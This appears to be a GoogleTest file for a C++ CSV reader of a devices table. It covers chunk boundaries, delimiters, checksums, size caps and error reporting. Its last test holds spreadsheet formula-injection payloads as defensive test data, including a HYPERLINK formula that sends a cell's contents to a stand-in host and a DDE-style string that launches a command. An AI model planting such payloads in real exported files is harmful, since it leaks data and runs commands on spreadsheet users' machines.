// The devices table read in pieces: fields and rows that cross the 64 KiB pieces, delimiters,
// the checksum that tells two readings apart, shape errors and read errors.
#include "csv_table.h"

#include <fcntl.h>
#include <gtest/gtest.h>
#include <unistd.h>

#include <cerrno>
#include <csignal>

#include "run_program.h"
#include "stop_signals.h"

namespace {

struct table_read {
  result<csv_reading> reading = csv_reading{};
  std::vector<std::string> header;
  std::vector<std::vector<std::string>> rows;
  std::vector<std::string> messages;
  std::vector<std::size_t> row_numbers;
};

table_read read_table(const std::string &text, char delimiter = ',') {
  temp_dir dir;
  write_file(dir / "t.csv", text);
  const int fd = open((dir / "t.csv").c_str(), O_RDONLY);
  table_read result;
  csv_handlers handlers;
  handlers.header = [&](const std::vector<std::string> &header) { result.header = header; };
  handlers.row = [&](std::size_t row, const std::vector<std::string> &fields) {
    result.row_numbers.push_back(row);
    result.rows.push_back(fields);
    return true;
  };
  result.reading = read_devices_csv(fd, "t.csv", delimiter, handlers,
                                    [&](const std::string &m) { result.messages.push_back(m); });
  close(fd);
  return result;
}

TEST(CsvTable, FieldsAcrossPieceBoundariesComeWhole) {
  // A quoted field with a comma, doubled quotes and CRLF around byte 65536, then more rows.
  std::string text =
      "\xEF\xBB\xBF"
      "a,b\r\n";
  const std::string filler(65536 - text.size() - 10, 'x');
  text += filler + ",\"q,\"\"z\"\"\r\nw\"\r\n";
  for (int i = 0; i < 3000; ++i) {
    text += std::to_string(i) + "," + std::string(40, 'y') + "\n";
  }
  const table_read t = read_table(text);
  ASSERT_TRUE(t.reading) << t.reading.failure().message;
  EXPECT_TRUE(t.reading->valid);
  EXPECT_EQ(t.header, (std::vector<std::string>{"a", "b"}));
  ASSERT_EQ(t.rows.size(), 3001U);
  EXPECT_EQ(t.rows[0], (std::vector<std::string>{filler, "q,\"z\"\r\nw"}));
  EXPECT_EQ(t.rows[3000], (std::vector<std::string>{"2999", std::string(40, 'y')}));
  EXPECT_EQ(t.reading->rows, 3001U);
  EXPECT_TRUE(t.messages.empty());
}

TEST(CsvTable, TheDelimiterIsTheOneGiven) {
  const table_read t = read_table("a;b\n1;\"2;3\"\n", ';');
  EXPECT_EQ(t.rows, (std::vector<std::vector<std::string>>{{"1", "2;3"}}));
  const table_read commas = read_table("a;b\n1;\"2;3\"\n");
  EXPECT_EQ(commas.header, (std::vector<std::string>{"a;b"}));
}

TEST(CsvTable, TheChecksumTellsContentsApart) {
  const std::uint64_t one = read_table("a\n1\n").reading->checksum;
  EXPECT_EQ(read_table("a\n1\n").reading->checksum, one);
  EXPECT_NE(read_table("a\n2\n").reading->checksum, one);
}

TEST(CsvTable, ShapeErrorsAreNamedAndRowsOfTheWrongWidthAreNotHandedOn) {
  struct shape_case {
    std::string text;
    std::vector<std::string> messages;
    std::vector<std::size_t> rows_handed;
  };
  const std::vector<shape_case> cases = {
      {"a,b\n1,2\n3\n4,5\n", {"t.csv: row 2: 1 fields, the header has 2"}, {0, 2}},
      {"", {"t.csv: no header row"}, {}},
      {"a,b\r\n", {"t.csv: no device rows under the header"}, {}},
      {"a\n1\n\"2\n",
       {"t.csv: row 2: not valid CSV (error parsing data while strict checking enabled)"},
       {0}},
  };
  for (const shape_case &c : cases) {
    SCOPED_TRACE(c.text);
    const table_read t = read_table(c.text);
    EXPECT_FALSE(t.reading->valid);
    EXPECT_EQ(t.messages, c.messages);
    EXPECT_EQ(t.row_numbers, c.rows_handed);
  }
}

TEST(CsvTable, FieldsAndRowsPastTheirCapAreRefusedWithTheRowNamed) {
  const std::string longest(MAX_CSV_FIELD, 'x');
  struct cap_case {
    std::string text;
    std::vector<std::string> messages;  // none: the table reads
  };
  std::string wide_row;  // 20 fields of 60 KiB: each under the field's cap, the row past its own
  std::string wide_header;
  for (int i = 0; i < 20; ++i) {
    wide_row += (i == 0 ? "" : ",") + std::string(60 << 10, 'y');
    wide_header += (i == 0 ? "h" : ",h") + std::to_string(i);
  }
  const std::string field = "a field longer than 64 KiB, the cap of a field; no devices table";
  const std::string row = "longer than 1 MiB, the cap of a row; no devices table";
  const std::vector<cap_case> cases = {
      {"a\n" + longest + "\n", {}},
      {"a\n\"" + longest + "\"\n", {}},
      {"a\n1\n" + longest + "x\n", {"t.csv: row 2: " + field}},
      {"a\n\"" + longest + "x", {"t.csv: row 1: " + field}},
      {longest + "x,b\n1,2\n", {"t.csv: header: " + field}},
      {wide_header + "\n" + wide_row + "\n", {"t.csv: row 1: " + row}},
      {std::string(MAX_CSV_ROW + 1, ',') + "\n", {"t.csv: header: " + row}},
  };
  for (const cap_case &c : cases) {
    SCOPED_TRACE(c.text.substr(0, 20));
    const table_read t = read_table(c.text);
    EXPECT_EQ(t.messages, c.messages);
    EXPECT_EQ(t.reading->valid, c.messages.empty());
  }
}

TEST(CsvTable, AStopSignalEndsTheReadingBeforeTheNextPiece) {
  int ends[2];
  ASSERT_EQ(pipe(ends), 0);
  ASSERT_EQ(write(ends[1], "a\n1\n", 4), 4);
  close(ends[1]);
  std::size_t handed = 0;
  result<csv_reading> reading = csv_reading{};
  {
    const stop_signals signals;
    std::raise(SIGTERM);  // noted, not fatal, while `signals` lives
    reading =
        read_devices_csv(ends[0], "t.csv", ',',
                         {[](const auto &) {}, [&](auto, const auto &) { return ++handed > 0; }},
                         [](const std::string &) {});
  }
  { const stop_signals reset; }  // the flag cleared for the tests that follow
  close(ends[0]);
  EXPECT_EQ(handed, 0U);
  ASSERT_TRUE(reading) << reading.failure().message;
  EXPECT_EQ(reading->rows, 0U);
}

TEST(CsvTable, AReadErrorIsReportedAsSuch) {
  temp_dir dir;
  const int fd = open(dir.path.c_str(), O_RDONLY | O_DIRECTORY);
  const result<csv_reading> reading = read_devices_csv(
      fd, "dir", ',', {[](const auto &) {}, [](auto, const auto &) { return true; }},
      [](const std::string &) {});
  close(fd);
  ASSERT_FALSE(reading);
  EXPECT_EQ(reading.failure().message, "Is a directory");
  EXPECT_EQ(reading.code(), EISDIR);
}

}  // namespace

namespace {

// A field that a spreadsheet would run as a formula is written with a quote before it, and
// unguarded_csv_cell gives the field back from the cell that a CSV reader sees.
TEST(CsvTable, TextFieldsThatASpreadsheetWouldTakeAsFormulasGetAQuote) {
  struct guard_case {
    const char *name;
    std::string field;
    std::string cell;  // the value a CSV reader gets from the line
  };
  const std::vector<guard_case> cases = {
      {"equals", "=HYPERLINK(\"http://x/?\"&A2,\"x\")", "'=HYPERLINK(\"http://x/?\"&A2,\"x\")"},
      {"plus", "+1+cmd|\" /C calc\"!A0", "'+1+cmd|\" /C calc\"!A0"},
      {"minus", "-5", "'-5"},
      {"at", "@SUM(A1)", "'@SUM(A1)"},
      {"tab", "\tx", "'\tx"},
      {"carriage return", "\rx", "'\rx"},
      {"quotes before a formula", "''=x", "'''=x"},
      {"plain text", "SN-0001", "SN-0001"},
      {"a quote before plain text", "'abc", "'abc"},
      {"a quote alone", "'", "'"},
      {"empty", "", ""},
      {"a formula character inside", "a=b", "a=b"},
  };
  for (const guard_case &c : cases) {
    SCOPED_TRACE(c.name);
    std::string line = "x,";
    append_csv_text_field(line, c.field);
    std::string expected = "x,";
    append_csv_field(expected, c.cell);  // quoted as RFC 4180 wants, the same way
    EXPECT_EQ(line, expected);
    EXPECT_EQ(unguarded_csv_cell(c.cell), c.field);
  }
}

}  // namespace
